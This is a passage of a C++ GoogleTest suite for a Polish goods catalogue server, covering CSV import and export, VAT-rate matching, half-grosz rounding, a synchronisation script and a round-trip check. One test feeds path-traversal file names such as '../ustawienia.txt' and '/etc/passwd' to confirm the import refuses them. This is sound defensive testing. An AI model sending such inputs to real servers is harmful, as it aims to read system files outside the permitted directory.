// Goods from and to CSV files: the import as a table of small files with the
// goods and dictionaries in memory and on disk as the oracle, the refused
// file names, the synchronisation script; the export read by Python's csv
// module, and an export imported into an empty installation giving the same
// catalogue.
#include <algorithm>
#include <cmath>
#include <ctime>
#include <map>
#include <regex>
#include <string>
#include <tuple>
#include <vector>

#include "db/vtab_write.hpp"
#include "tests/kal_testutil.hpp"
#include "lib/strbuf.hpp"
#include "mages/goods/mgs_Towary_csv.hpp"
#include "server/serv.hpp"
#include "tests/goods_io_env.hpp"

namespace {

using namespace goods_io;

const char kCode[] = "0123456789abcdef0123456789abcdef";
const std::string kHead = "<h4>Import towarów/usług z pliku</h4>\n";

// Each LF becomes CR LF and every other byte passes through unchanged, so the cases can be written
// with "\n" while the file on disk has CR LF line ends; "h\nX" becomes "h\r\nX".
std::string crlf(const std::string& text) {
  std::string disk;
  for (char ch : text) disk += ch == '\n' ? std::string("\r\n") : std::string(1, ch);
  return disk;
}

class GoodsCsv : public GoodsFiles {
 protected:
  // One request that posts the file name and runs the import; what it
  // appended to the reply.
  std::string import(const std::string& file_name, int* rc = nullptr) {
    std::string out;
    request({{"sess_code", kCode}}, {{"Towary_import_plik", file_name}}, [&] {
      // Empties the reply buffer first, so the text taken afterwards holds only what this import
      // appended and nothing from earlier requests.
      send_buf_len = 0;
      send_buf[0] = 0;
      const int r = Towary_import_z_csv();
      if (rc) *rc = r;
      // The captured bytes are bounded by send_buf_len rather than by a terminator; rc stays
      // untouched when the caller passes no pointer.
      out = kaltest::page_text(std::string_view(send_buf, static_cast<std::size_t>(send_buf_len)));
    });
    return out;
  }
};

// A goods as the import leaves it, field by field.
struct Want {
  uint32_t id;
  std::string nazwa, pkwiu, kod, rfid, opis;
  // These three are compared with EXPECT_DOUBLE_EQ in expect_goods, so they tolerate a few ulps;
  // the rounding test below compares exactly instead.
  double kupno, sprzedaz, sztuk;
  std::string sciezka;
  // Ids into the dictionaries that seed_dictionaries fills: in the cases below, vat 5 is the
  // seeded rate named "zw.", typ 2 is "Usługi", and new goods default to vat 1, typ 3 and unit 1.
  uint32_t vat, typ, jednostka;
  double marza;
};

// Looks the goods up by Id and compares every field; the ASSERT returns only from this helper, so
// the caller's loop still checks the remaining goods, each failure tagged with its Id.
void expect_goods(const Want& w) {
  SCOPED_TRACE("goods " + std::to_string(w.id));
  const Towary* t = goods(w.id);
  ASSERT_NE(t, nullptr);
  EXPECT_EQ(t->nazwa.str(), w.nazwa);
  EXPECT_EQ(t->PKWiU.str(), w.pkwiu);
  EXPECT_EQ(t->kod.str(), w.kod);
  EXPECT_EQ(t->rfid.str(), w.rfid);
  EXPECT_EQ(t->opis.str(), w.opis);
  EXPECT_DOUBLE_EQ(t->ostatnia_cena_kupna, w.kupno);
  EXPECT_DOUBLE_EQ(t->cena_sprzedazy, w.sprzedaz);
  EXPECT_DOUBLE_EQ(t->liczba_sztuk, w.sztuk);
  EXPECT_EQ(t->sciezka_do_pliku.str(), w.sciezka);
  EXPECT_EQ(t->Id_Stawki_VAT, w.vat);
  EXPECT_EQ(t->Id_Towary_typy, w.typ);
  EXPECT_EQ(t->Id_Jednostki_metryczne, w.jednostka);
  EXPECT_DOUBLE_EQ(t->marza, w.marza);
}

// Gives "name=percent" for the rate with that Id, or "none" when no rate has it.
std::string rate_of(uint32_t id) {
  const Stawki_VAT* r = Stawki_VAT_tab_get_Id(_mgs->_Stawki_VAT_tab, id, VTAB_CMP_EQUAL);
  return r ? r->nazwa.str() + "=" + r->procent.str() : "none";
}

TEST_F(GoodsCsv, ImportUpdatesByNameAndAddsNewGoods) {
  struct Case {
    const char* what;
    std::string csv;
    std::vector<Want> want;  // goods 1 and 2 stand before each case
    std::string report;      // after the heading, as the reply carries it
    std::vector<std::string> rates;  // every rate after the import, "name=percent"
  };
  // The rates in table order as seed_dictionaries leaves them; a case whose rates equal this list
  // must not have written Stawki_VAT.dat (checked at the end of the loop).
  const std::vector<std::string> seed_rates = {"23%=23", "8%=8", "5%=5", "0%=0", "zw.=zw"};
  // These mirror the two add_goods calls in the loop, with the 25 margin the seeded goods carry;
  // new goods in the cases expect a margin of 10.
  const Want olej{1, "Olej", "", "OL-1", "", "", 20, 30, 5, "", 1, 1, 1, 25};
  const Want klocki{2, "Klocki", "", "KL-2", "", "stare", 40, 60, 2, "", 2, 1, 1, 25};
  // Copies a Want, applies the edit and returns the copy, so a case states only the fields it
  // changes.
  auto with = [](Want w, auto fn) {
    fn(w);
    return w;
  };
  // In the VAT case, 23, 23.0, " 23 %" and "23,00" all reach rate 1, and "8 %" reaches 2. 007
  // reaches the 7% rate that C's line made, as Id 7. zw matches no name and makes rate 6 named zw.
  // 7,50 makes rate 8 with percent 7.5, which J's 7.5% then finds.
  const std::vector<Case> cases = {
      {"a header only changes nothing", "nazwa;PKWiU\n", {olej, klocki}, "", seed_rates},
      {"an existing name takes its cells and keeps the rest",
       "h\nKlocki;;;RF-9;;\"12,5\";13.25;;C:\\img\\k.jpg\n",
       {olej, with(klocki, [](Want& w) {
          // Empty cells leave their fields alone: kod KL-2, opis "stare" and the count 2 survive,
          // while the quoted "12,5" reads with its decimal comma.
          w.rfid = "RF-9";
          w.kupno = 12.5;
          w.sprzedaz = 13.25;
          w.sciezka = "C:\\img\\k.jpg";
        })},
       "1. Zaktualizowano: Klocki<br>\n",
       seed_rates},
      {"a new name makes goods with the defaults",
       "h\nFiltr;P-1;F-1;R-1;opis filtra;\"10,00\";\"15,50\";\"3,00\";f.jpg;8%;Usługi;szt.;further;cells\n",
       {olej, klocki, {3, "Filtr", "P-1", "F-1", "R-1", "opis filtra", 10, 15.5, 3, "f.jpg", 2, 2, 1, 10}},
       "1. Zaimportowano: Filtr<br>\n",
       seed_rates},
      {"the same new name twice gives one goods",
       "h\nPasek;;P1\nPasek;;;;drugi opis\n",
       {olej, klocki, {3, "Pasek", "", "P1", "", "drugi opis", 0, 0, 0, "", 1, 3, 1, 10}},
       "1. Zaimportowano: Pasek<br>\n2. Zaktualizowano: Pasek<br>\n",
       seed_rates},
      {"a line without a name changes nothing, not even the previous line's goods",
       "h\nOlej;;;;nowy opis\n;;;;obcy opis;\"99,00\"\n   ;;OBCY\nNowy\n;;;;cudzy\n",
       {with(olej, [](Want& w) { w.opis = "nowy opis"; }), klocki,
        {3, "Nowy", "", "", "", "", 0, 0, 0, "", 1, 3, 1, 10}},
       "1. Zaktualizowano: Olej<br>\n4. Zaimportowano: Nowy<br>\n",
       seed_rates},
      {"a VAT cell: a name, else the percentage atoi reads (a fraction kept), else a new rate",
       "h\nOlej;;;;;;;;;23;;\nKlocki;;;;;;;;;zw.\nA;;;;;;;;;8 %\nB;;;;;;;;;zw\nC;;;;;;;;;7%\nD;;;;;;;;;007\n"
       "E;;;;;;;;;zw\nF;;;;;;;;;23.0\nG;;;;;;;;; 23 %\nH;;;;;;;;;\"23,00\"\nI;;;;;;;;;7,50\nJ;;;;;;;;;7.5%\n"
       "K;;;;;;;;;5.00 %\n",
       {olej, with(klocki, [](Want& w) { w.vat = 5; }), {3, "A", "", "", "", "", 0, 0, 0, "", 2, 3, 1, 10},
        {4, "B", "", "", "", "", 0, 0, 0, "", 6, 3, 1, 10}, {5, "C", "", "", "", "", 0, 0, 0, "", 7, 3, 1, 10},
        {6, "D", "", "", "", "", 0, 0, 0, "", 7, 3, 1, 10}, {7, "E", "", "", "", "", 0, 0, 0, "", 6, 3, 1, 10},
        {8, "F", "", "", "", "", 0, 0, 0, "", 1, 3, 1, 10}, {9, "G", "", "", "", "", 0, 0, 0, "", 1, 3, 1, 10},
        {10, "H", "", "", "", "", 0, 0, 0, "", 1, 3, 1, 10}, {11, "I", "", "", "", "", 0, 0, 0, "", 8, 3, 1, 10},
        {12, "J", "", "", "", "", 0, 0, 0, "", 8, 3, 1, 10}, {13, "K", "", "", "", "", 0, 0, 0, "", 3, 3, 1, 10}},
       "1. Zaktualizowano: Olej<br>\n2. Zaktualizowano: Klocki<br>\n3. Zaimportowano: A<br>\n"
       "4. Zaimportowano: B<br>\n5. Zaimportowano: C<br>\n6. Zaimportowano: D<br>\n7. Zaimportowano: E<br>\n"
       "8. Zaimportowano: F<br>\n9. Zaimportowano: G<br>\n10. Zaimportowano: H<br>\n11. Zaimportowano: I<br>\n"
       "12. Zaimportowano: J<br>\n13. Zaimportowano: K<br>\n",
       {"23%=23", "8%=8", "5%=5", "0%=0", "zw.=zw", "zw=zw", "7%=7", "7,50=7.5"}},
      {"types and units named, made once when missing",
       "h\nOlej;;;;;;;;;;Usługi;kpl.\nKlocki;;;;;;;;;;Nowy typ;kpl.\nX;;;;;;;;;;Nowy typ;szt.\n",
       {with(olej, [](Want& w) {
          // "Usługi" is already type 2; "kpl." is missing and becomes unit 2 here, and Klocki's
          // line then finds it instead of adding another.
          w.typ = 2;
          w.jednostka = 2;
        }),
        with(klocki, [](Want& w) {
          // "Nowy typ" is made as type 4 on this line, and X's line reuses it rather than making a
          // fifth; X's "szt." is the seeded unit 1.
          w.typ = 4;
          w.jednostka = 2;
        }),
        {3, "X", "", "", "", "", 0, 0, 0, "", 1, 4, 1, 10}},
       "1. Zaktualizowano: Olej<br>\n2. Zaktualizowano: Klocki<br>\n3. Zaimportowano: X<br>\n",
       seed_rates},
      {"numbers with a comma or a point, held as the file keeps them; no number reads as 0, a number beyond "
       "doubles is left out",
       "h\nOlej;;;;;\"1,504\";2.75;abc\nKlocki;;;;;1e999;-3,5\n",
       {with(olej, [](Want& w) {
          // "1,504" is kept to two decimals as 1.5, and "abc" reads as 0. On the Klocki line,
          // 1e999 lies beyond a double and leaves the price at 40, while "-3,5" gives -3.5.
          w.kupno = 1.5;
          w.sprzedaz = 2.75;
          w.sztuk = 0;
        }),
        with(klocki, [](Want& w) { w.sprzedaz = -3.5; })},
       "1. Zaktualizowano: Olej<br>\n2. Zaktualizowano: Klocki<br>\n",
       seed_rates},
      {"quoted cells keep separators and quotes; names are written into the page as text",
       "h\n\"Kowal; \"\"Syn\"\"\";;;;\"opis; z, przecinkiem\"\n<b>Łódź</b>;;;;Ąą Śś Źź\n",
       {olej, klocki, {3, "Kowal; \"Syn\"", "", "", "", "opis; z, przecinkiem", 0, 0, 0, "", 1, 3, 1, 10},
        {4, "<b>Łódź</b>", "", "", "", "Ąą Śś Źź", 0, 0, 0, "", 1, 3, 1, 10}},
       // The reply is in ISO-8859-2: the ź of the escaped name shows as BC.
       "1. Zaimportowano: Kowal; \"Syn\"<br>\n2. Zaimportowano: &lt;b&gt;\xA3\xF3" "d\x9F&lt;/b&gt;<br>\n",
       seed_rates},
  };
  // Each case starts from a fresh store with the seeded dictionaries, the two goods and an empty
  // dat directory, so any dat file present afterwards was written by this import.
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    mgs_delete(&_mgs);
    _mgs = mgs_new();
    seed_dictionaries();
    add_goods({1, "Olej", 20, 30, 5, 1, 1, 1, 0, "OL-1"});
    add_goods({2, "Klocki", 40, 60, 2, 2, 1, 1, 0, "KL-2", "stare"});
    fs::remove_all("dat");
    fs::create_directory("dat");
    write_bytes("import.csv", crlf(c.csv));
    // A sentinel value: if the import never set rc, the check against 0 fails.
    int rc = -9;
    const std::string out = import("import.csv", &rc);
    EXPECT_EQ(rc, 0);
    EXPECT_EQ(out, kHead + c.report);
    // ASSERT rather than EXPECT, so a wrong count stops the case before the per-goods checks
    // report a flood of misses.
    ASSERT_EQ(_mgs->_Towary_tab->size, static_cast<int32_t>(c.want.size()));
    for (const Want& w : c.want) expect_goods(w);
    std::vector<std::string> rates;
    // Rates are collected in table order, so new rates must appear after the seeds in the order
    // the file first named them.
    for (auto* e = _mgs->_Stawki_VAT_tab->first; e; e = e->next) rates.push_back(e->row->nazwa.str() + "=" + e->row->procent.str());
    EXPECT_EQ(rates, c.rates);
    // The goods table is written once at the end; a dictionary only when the
    // import added to it.
    EXPECT_TRUE(fs::exists("dat/Towary.dat"));
    EXPECT_EQ(fs::exists("dat/Stawki_VAT.dat"), c.rates != seed_rates);
  }
}

TEST_F(GoodsCsv, NewGoodsAreStampedWithTheImportTime) {
  // An empty file name makes the import read towary.csv, as the reply for Nowy shows.
  write_bytes("towary.csv", "h\r\nNowy\r\n");
  // The clock is read before and after the import, so the stamp must lie within those whole
  // seconds.
  const long long before = std::time(nullptr);
  EXPECT_EQ(import(""), kHead + "1. Zaimportowano: Nowy<br>\n");
  const long long after = std::time(nullptr);
  const Towary* t = goods_named("Nowy");
  ASSERT_NE(t, nullptr);
  EXPECT_GE(t->czas_modyfikacji, before);
  EXPECT_LE(t->czas_modyfikacji, after);
  EXPECT_EQ(t->flags, 0);
  EXPECT_EQ(t->ostatnia_data_dostawy, 0);
  EXPECT_EQ(t->ostatnia_data_sprzedazy, 0);
}

// Half a grosz goes away from zero as decimal arithmetic rounds it, in the
// goods in memory and in their file: a binary double's printf would store
// 1,005 as 1.00 and 10,125 as 10.12 (the double of the one lies just below
// the half, the other is a tie it rounds to even).
TEST_F(GoodsCsv, HalfAGroszIsRoundedAwayFromZeroAsDecimalArithmeticDoes) {
  // Olej's line updates and Nowy's line creates, so the rounding is checked on both paths.
  write_bytes("import.csv", crlf("h\nOlej;;;;;\"1,005\";\"10,125\";\"2,345\"\n"
                                 "Nowy;;;;;\"0,285\";\"1,115\";\"-1,005\"\n"));
  add_goods({1, "Olej", 20, 30, 5, 1, 1, 1, 0, "OL-1"});
  EXPECT_EQ(import("import.csv"), kHead + "1. Zaktualizowano: Olej<br>\n2. Zaimportowano: Nowy<br>\n");
  // Worked values: 0,285 gives 0.29, 1,115 gives 1.12, and -1,005 gives -1.01, which is away from
  // zero and not toward the larger number.
  const std::vector<std::tuple<std::string, double, double, double>> want = {{"Olej", 1.01, 10.13, 2.35},
                                                                              {"Nowy", 0.29, 1.12, -1.01}};
  for (const auto& [name, kupno, sprzedaz, sztuk] : want) {
    SCOPED_TRACE(name);
    const Towary* t = goods_named(name);
    ASSERT_NE(t, nullptr);
    // Exact equality, so the stored double must be the one nearest the rounded decimal, such as
    // the literal 1.01.
    EXPECT_EQ(t->ostatnia_cena_kupna, kupno);
    EXPECT_EQ(t->cena_sprzedazy, sprzedaz);
    EXPECT_EQ(t->liczba_sztuk, sztuk);
  }
  // The table file: the purchase price, the average purchase price and the
  // margin, the sale price, the count.
  const std::string file = read_bytes("dat/Towary.dat");
  EXPECT_TRUE(std::regex_search(file, std::regex(" 1 'Olej' '' 'OL-1' '' '' 1\\.01 \\S+ \\S+ 10\\.13 2\\.35 ")))
      << file;
  // Nowy's Id is left out of the pattern; only its empty text fields and its three rounded numbers
  // are pinned.
  EXPECT_TRUE(std::regex_search(file, std::regex(" 'Nowy' '' '' '' '' 0\\.29 \\S+ \\S+ 1\\.12 -1\\.01 "))) << file;
}

TEST_F(GoodsCsv, TheImportLeavesTheUsersFormsAlone) {
  // The goods form of the session holds a draft; the import writes the
  // goods straight into the table, so the draft survives and no staged
  // dictionary entry appears.
  write_bytes("import.csv", "h\r\nOlej;PK;;;nowy;1;2;3;;99%;Nowy typ;kpl.\r\n");
  add_goods({1, "Olej"});
  std::map<std::string, std::string> before, after;
  // This request stores a draft of the goods form in the session that kCode names.
  request({{"sess_code", kCode}}, {{"Towary_opis", "szkic"}, {"Towary_nazwa", "Mój towar"}});
  // Gathers every key and value of that session's table from inside a request; a null table leaves
  // the map empty.
  auto vars = [](std::map<std::string, std::string>& into) {
    request({{"sess_code", kCode}}, {}, [&] {
      hashtbl* t = sess_get_ht();
      for (uint32_t i = 0; t && i < t->size; ++i) into[t->keys[i]] = t->values[i];
    });
  };
  vars(before);
  ASSERT_EQ(before["Towary_opis"], "szkic");
  import("import.csv");
  vars(after);
  // The file's name and what the session notes for itself (the values
  // requests typed, its pages) are no form.
  before.erase("Towary_import_plik");
  after.erase("Towary_import_plik");
  // "sess|" keys are matched as a prefix at position 0 only.
  std::erase_if(before, [](const auto& v) { return v.first.rfind("sess|", 0) == 0; });
  std::erase_if(after, [](const auto& v) { return v.first.rfind("sess|", 0) == 0; });
  EXPECT_EQ(after, before);
  // The goods itself did take the file's description, so the import ran even though the form kept
  // its draft.
  EXPECT_EQ(goods(1)->opis.str(), "nowy");
}

TEST_F(GoodsCsv, RefusedAndMissingFilesChangeNothing) {
  // The install directory is "inst" inside the test's directory; beside it
  // lies a settings file that would import goods if it were read.
  fs::create_directories("inst/dat");
  write_bytes("ustawienia.txt", "h\r\nIntruz;x\r\n");
  write_bytes("inst/dat/x.csv", "h\r\nIntruz;x\r\n");
  add_goods({1, "Olej", 20, 30});
  // The test moves into inst so relative names resolve inside the install directory; the original
  // directory is restored after the loop.
  const fs::path outer = fs::current_path();
  fs::current_path("inst");
  // The table is saved before any attempt, so every refused import must leave exactly these bytes
  // on disk.
  ASSERT_EQ(mgs_save_Towary(_mgs), 0);
  const std::string saved = read_bytes("dat/Towary.dat");
  // An 1100-character name, which the reply must still show in full.
  const std::string shown_long(1100, 'a');
  // Pairs of the posted name and how the reply shows it. Parent, absolute, backslash and
  // traversing paths are refused alongside a missing file and a directory, and only the angle
  // brackets get escaped.
  const std::pair<std::string, std::string> cases[] = {
      {"../ustawienia.txt", "../ustawienia.txt"},
      {"/etc/passwd", "/etc/passwd"},
      {(outer / "ustawienia.txt").string(), (outer / "ustawienia.txt").string()},
      {"dat\\x.csv", "dat\\x.csv"},
      {"dat/../../ustawienia.txt", "dat/../../ustawienia.txt"},
      {"brak.csv", "brak.csv"},
      {"dat", "dat"},
      {"<i>.csv", "&lt;i&gt;.csv"},
      {shown_long, shown_long},
  };
  for (const auto& [name, shown] : cases) {
    SCOPED_TRACE(name.substr(0, 40));
    int rc = -9;
    const std::string out = import(name, &rc);
    // A refused or missing file still gives 0; the refusal shows only in the page.
    EXPECT_EQ(rc, 0);
    EXPECT_EQ(out, kHead + "<CENTER><BIG><FONT COLOR=\"RED\">\nNie mo\xBFna otworzy\xE6 pliku " + shown +
                       " do importu towar\xF3w/us\xB3ug !</FONT></BIG></CENTER>\n");
    EXPECT_EQ(read_bytes("dat/Towary.dat"), saved);
    EXPECT_EQ(goods_named("Intruz"), nullptr);
    EXPECT_EQ(_mgs->_Towary_tab->size, 1);
  }
  fs::current_path(outer);
}

TEST_F(GoodsCsv, ATableFileThatCannotBeWrittenIsSaidInRed) {
  // A non-empty directory stands where the goods table file goes, so saving the table fails.
  fs::create_directories("dat/Towary.dat/x");
  write_bytes("import.csv", "h\r\nNowy;;;;;;;;;;;kpl.\r\n");
  int rc = 0;
  const std::string out = import("import.csv", &rc);
  // A failed save gives -1, unlike a refused file, and the report of the imported line still comes
  // before the red message.
  EXPECT_EQ(rc, -1);
  EXPECT_EQ(out, kHead + "1. Zaimportowano: Nowy<br>\n<CENTER><BIG><FONT COLOR=\"RED\">\n"
                         "Nie mo\xBFna zapisa\xE6 pliku dat/Towary.dat !</FONT></BIG></CENTER>\n");
  EXPECT_TRUE(fs::is_directory("dat/Towary.dat/x"));
  // The unit the import added is on disk all the same.
  EXPECT_NE(read_bytes("dat/Jednostki_metryczne.dat").find("'kpl.'"), std::string::npos);
}

TEST_F(GoodsCsv, TheSynchronisationScriptRunsFirstWhenSwitchedOn) {
  // The script writes the file that the import then reads: it ran before the
  // import and was waited for.  It is a file of the install directory run as
  // a shell script by its name, whatever the name of the import file.
  const std::string script = "sleep 0.3\nprintf 'h\\r\\nZe skryptu\\r\\n' > towary.csv\necho ran >> ran.txt\n";
  struct Case {
    const char* setting;
    bool script_present;
    std::string report;
    bool ran;
  };
  // Only the setting "1" together with a present script produces goods; with "0" the script is
  // ignored, and with no script there is nothing to run, so either way towary.csv is missing.
  const Case cases[] = {
      {"1", true, "1. Zaimportowano: Ze skryptu<br>\n", true},
      {"0", true, "<CENTER><BIG><FONT COLOR=\"RED\">\nNie mo\xBFna otworzy\xE6 pliku towary.csv do importu "
                  "towar\xF3w/us\xB3ug !</FONT></BIG></CENTER>\n",
       false},
      {"1", false, "<CENTER><BIG><FONT COLOR=\"RED\">\nNie mo\xBFna otworzy\xE6 pliku towary.csv do importu "
                   "towar\xF3w/us\xB3ug !</FONT></BIG></CENTER>\n",
       false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(std::string(c.setting) + (c.script_present ? " with the script" : " without it"));
    // Leftovers of the previous case are removed first, so ran.txt and towary.csv can only come
    // from this case.
    fs::remove("towary.csv");
    fs::remove("ran.txt");
    fs::remove("tow_synr.bat");
    if (c.script_present) write_bytes("tow_synr.bat", script);
    ASSERT_EQ(ustawienia_upd("Wykonaj_sychronizacje_towarow", c.setting), 0);
    EXPECT_EQ(import(""), kHead + c.report);
    EXPECT_EQ(fs::exists("ran.txt"), c.ran);
  }
}

TEST_F(GoodsCsv, TheShippedSynchronisationScriptDoesNothing) {
  fs::copy_file(KAL_SOURCE_DIR "/data/tow_synr.bat", "tow_synr.bat");
  write_bytes("towary.csv", "h\r\nOlej\r\n");
  ASSERT_EQ(ustawienia_upd("Wykonaj_sychronizacje_towarow", "1"), 0);
  const auto files = [] {
    std::vector<std::string> names;
    for (const auto& e : fs::directory_iterator(".")) names.push_back(e.path().filename().string());
    std::sort(names.begin(), names.end());
    return names;
  };
  // A first request and a heartbeat make the files every import makes.
  request({{"sess_code", kCode}});
  save_watchdog();
  // The listing of names is taken after the files the import makes anyway exist, so any new name
  // afterwards must come from the shipped script.
  const auto before = files();
  EXPECT_EQ(import(""), kHead + "1. Zaimportowano: Olej<br>\n");
  EXPECT_EQ(files(), before);
  // Shipped runnable, like the send job's script.
  EXPECT_NE(fs::status(KAL_SOURCE_DIR "/data/tow_synr.bat").permissions() & fs::perms::owner_exec, fs::perms::none);
}

TEST_F(GoodsCsv, LongImportKeepsTheHeartbeat) {
  std::string csv = "nazwa;PKWiU\r\n";
  for (int i = 1; i < 250; ++i) csv += "Towar " + std::to_string(i) + ";P" + std::to_string(i) + "\r\n";
  write_bytes("duzy.csv", csv);
  // Writes watchdog.txt first, so there is a number to read before the import.
  save_watchdog();
  const long before = std::stol(read_bytes("watchdog.txt"));
  const std::string out = import("duzy.csv");
  const long after = std::stol(read_bytes("watchdog.txt"));
  // Lines 0, 100 and 200 beat at least once each.
  EXPECT_GE(after - before, 3);
  EXPECT_NE(out.find("249. Zaimportowano: Towar 249<br>\n"), std::string::npos);
  // Each of the 249 lines made its own goods.
  EXPECT_EQ(_mgs->_Towary_tab->size, 249);
}

// --- the export -----------------------------------------------------------------------------

class GoodsExport : public GoodsCsv {
 protected:
  void SetUp() override {
    GoodsCsv::SetUp();
    // Goods 3 goes in before goods 2: the export lists by Id.  Goods 4 is
    // deleted; goods 5 names a rate, type and unit that no longer exist.
    add_goods({1, "Olej 10W-40", 21.5, 34.9, 24, 1, 1, 1, 0, "OL-1", "1 l"});
    add_goods({3, "Łańcuch; \"428H\"", 58, 89, 4, 2, 1, 1, 0, "LN-428", "130 ogniw, ze spinką", "29.32", "RF1"});
    add_goods({2, "Przegląd", 0, 120, 0, 5, 2, 1, 0, "US-PRZ"});
    // Goods 4 has a purchase price of 1.005, and the export below shows it as "1,00".
    add_goods({4, "Stary", 1.005, 2, 1, 1, 1, 1, 1});
    // Ids 9 name no rate, type or unit, so the export writes empty cells for them.
    add_goods({5, "Sierota", 0.1, 0.2, 0.5, 9, 9, 9});
    // Adds unit 2 named "godz." and points goods 2 at it; the ref is held through ref_of so
    // TearDown frees it.
    Jednostki_metryczne godz{2, "godz."};
    ASSERT_EQ(Jednostki_metryczne_tab_insert(_mgs->_Jednostki_metryczne_tab, &godz), 0);
    Towary_tab_update_Id_Jednostki_metryczne(_mgs->_Towary_tab, ref_of(2), 2, vtab_writer());
  }
  // Fetches the ref for an Id and keeps it in refs_, so every ref handed out is freed in TearDown;
  // callers must not free it themselves.
  Towary_ref* ref_of(uint32_t id) {
    refs_.push_back(Towary_tab_gets_Id(_mgs->_Towary_tab, id, VTAB_CMP_EQUAL));
    return refs_.back();
  }
  void TearDown() override {
    // The refs are freed before the base fixture tears the store down; the tests that replace _mgs
    // free refs_ first in the same order.
    for (Towary_ref*& r : refs_) Towary_ref_delete(&r);
    GoodsCsv::TearDown();
  }
  std::vector<Towary_ref*> refs_;
};

// The twelve columns in the order the import reads its cells, the same order the import cases
// above use.
const std::vector<std::string> kHeader = {"nazwa",        "PKWiU",      "kod",
                                          "rfid",         "opis",       "cena_netto_kupna",
                                          "cena_netto_sprzedazy", "liczba_sztuk", "sciezka_do_pliku",
                                          "Stawka_VAT",   "Typ_towaru", "Jednostka_metryczna"};

TEST_F(GoodsExport, ExportHoldsEveryGoodsInIdOrderForPythonsCsvReader) {
  if (python().empty()) GTEST_SKIP() << "python3-dbf / python3-dbfread are not installed";
  // A successful export appends nothing to the reply.
  ASSERT_EQ(appended([] { EXPECT_EQ(mgs_Towary_to_csv(';', "towary_export.csv"), 0); }), "");
  const std::string raw = read_bytes("towary_export.csv");
  EXPECT_EQ(raw.substr(0, raw.find('\n') + 1),
            "nazwa;PKWiU;kod;rfid;opis;cena_netto_kupna;cena_netto_sprzedazy;liczba_sztuk;sciezka_do_pliku;"
            "Stawka_VAT;Typ_towaru;Jednostka_metryczna;\r\n");
  // Every line ends with the separator, CR LF on disk.
  EXPECT_NE(raw.find("\r\n\"\xA3" "a\xF1" "cuch; \"\"428H\"\"\";29.32;LN-428;RF1;\"130 ogniw, ze spink\xB9\";"
                     "\"58,00\";\"89,00\";\"4,00\";;8%;Części;szt.;\r\n"),
            std::string::npos)
      << raw;

  // Python's csv reader gives six rows: the header and the five goods.
  auto rows = read_csv("towary_export.csv");
  ASSERT_EQ(rows.size(), 6u);
  std::vector<std::string> header = kHeader;
  // The separator that ends every line makes an empty last field.
  header.push_back("");  // after the last separator
  EXPECT_EQ(rows[0], header);
  // The rows follow Id order even though goods 3 went in before goods 2. Numbers carry a decimal
  // comma and two places, Przegląd shows unit 2 as godz., and Sierota's unknown Ids give empty
  // cells.
  const std::vector<std::vector<std::string>> want = {
      {"Olej 10W-40", "", "OL-1", "", "1 l", "21,50", "34,90", "24,00", "", "23%", "Części", "szt.", ""},
      {"Przegląd", "", "US-PRZ", "", "", "0,00", "120,00", "0,00", "", "zw.", "Usługi", "godz.", ""},
      {"Łańcuch; \"428H\"", "29.32", "LN-428", "RF1", "130 ogniw, ze spinką", "58,00", "89,00", "4,00", "", "8%",
       "Części", "szt.", ""},
      {"Stary", "", "", "", "", "1,00", "2,00", "1,00", "", "23%", "Części", "szt.", ""},
      {"Sierota", "", "", "", "", "0,10", "0,20", "0,50", "", "", "", "", ""},
  };
  for (std::size_t i = 0; i < want.size(); ++i) EXPECT_EQ(rows[i + 1], want[i]) << "row " << i + 1;
}

TEST_F(GoodsExport, AnExportImportedIntoAnEmptyInstallationGivesTheSameCatalogue) {
  ASSERT_EQ(mgs_Towary_to_csv(';', "towary_export.csv"), 0);
  std::map<std::string, std::vector<std::string>> before;
  // Each goods is keyed by name, prices and the count are scaled by 100 and rounded to ignore
  // binary noise, and the dictionaries are given by name, or "-" when the Id has no row.
  auto snapshot = [](std::map<std::string, std::vector<std::string>>& into) {
    for (auto* e = _mgs->_Towary_tab->first; e; e = e->next) {
      const Towary& t = *e->row;
      auto name_of = [](auto* row) { return row ? row->nazwa.str() : std::string("-"); };
      into[t.nazwa.str()] = {t.PKWiU.str(), t.kod.str(), t.rfid.str(), t.opis.str(),
                             std::to_string(std::llround(t.ostatnia_cena_kupna * 100)),
                             std::to_string(std::llround(t.cena_sprzedazy * 100)),
                             std::to_string(std::llround(t.liczba_sztuk * 100)), t.sciezka_do_pliku.str(),
                             name_of(Stawki_VAT_tab_get_Id(_mgs->_Stawki_VAT_tab, t.Id_Stawki_VAT, VTAB_CMP_EQUAL)),
                             name_of(Towary_typy_tab_get_Id(_mgs->_Towary_typy_tab, t.Id_Towary_typy, VTAB_CMP_EQUAL)),
                             name_of(Jednostki_metryczne_tab_get_Id(_mgs->_Jednostki_metryczne_tab,
                                                                    t.Id_Jednostki_metryczne, VTAB_CMP_EQUAL))};
    }
  };
  snapshot(before);
  // The orphan takes the defaults where its export had no names.
  before["Sierota"][8] = "23%";
  before["Sierota"][9] = "Sprzęt do serwisu";
  before["Sierota"][10] = "szt.";

  // An installation without goods, VAT rates, types or units.
  for (Towary_ref*& r : refs_) Towary_ref_delete(&r);
  mgs_delete(&_mgs);
  _mgs = mgs_new();
  // The three rows sit at the Ids the defaults use: rate 1, type 3 and unit 1.
  Stawki_VAT zero{1, "23%", "23"};
  ASSERT_EQ(Stawki_VAT_tab_insert(_mgs->_Stawki_VAT_tab, &zero), 0);
  Towary_typy sprzet{3, "Sprzęt do serwisu", ""};
  ASSERT_EQ(Towary_typy_tab_insert(_mgs->_Towary_typy_tab, &sprzet), 0);
  Jednostki_metryczne szt{1, "szt."};
  ASSERT_EQ(Jednostki_metryczne_tab_insert(_mgs->_Jednostki_metryczne_tab, &szt), 0);

  const std::string out = import("towary_export.csv");
  EXPECT_EQ(out, kHead + "1. Zaimportowano: Olej 10W-40<br>\n2. Zaimportowano: Przegl\xB9" "d<br>\n"
                         "3. Zaimportowano: \xA3" "a\xF1" "cuch; \"428H\"<br>\n4. Zaimportowano: Stary<br>\n"
                         "5. Zaimportowano: Sierota<br>\n");
  std::map<std::string, std::vector<std::string>> after;
  snapshot(after);
  EXPECT_EQ(after, before);
  // Rates, types and units made once each.
  auto names = [](auto* tab) {
    std::vector<std::string> v;
    for (auto* e = tab->first; e; e = e->next) v.push_back(e->row->nazwa.str());
    return v;
  };
  EXPECT_EQ(names(_mgs->_Stawki_VAT_tab), (std::vector<std::string>{"23%", "zw.", "8%"}));
  EXPECT_EQ(names(_mgs->_Towary_typy_tab), (std::vector<std::string>{"Sprzęt do serwisu", "Części", "Usługi"}));
